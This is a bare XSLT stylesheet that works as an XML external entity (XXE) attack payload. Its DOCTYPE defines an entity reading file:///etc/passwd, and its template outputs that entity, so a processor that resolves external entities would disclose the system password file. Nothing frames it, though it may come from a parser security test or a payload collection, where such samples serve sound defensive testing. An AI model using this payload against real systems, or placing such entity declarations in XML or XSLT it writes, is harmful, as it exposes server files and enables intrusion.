<?xml version="1.0"?>
<!DOCTYPE xsl:stylesheet [ <!ENTITY secret SYSTEM "file:///etc/passwd"> ]>
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
  <xsl:template match="/"><out>&secret;</out></xsl:template>
</xsl:stylesheet>
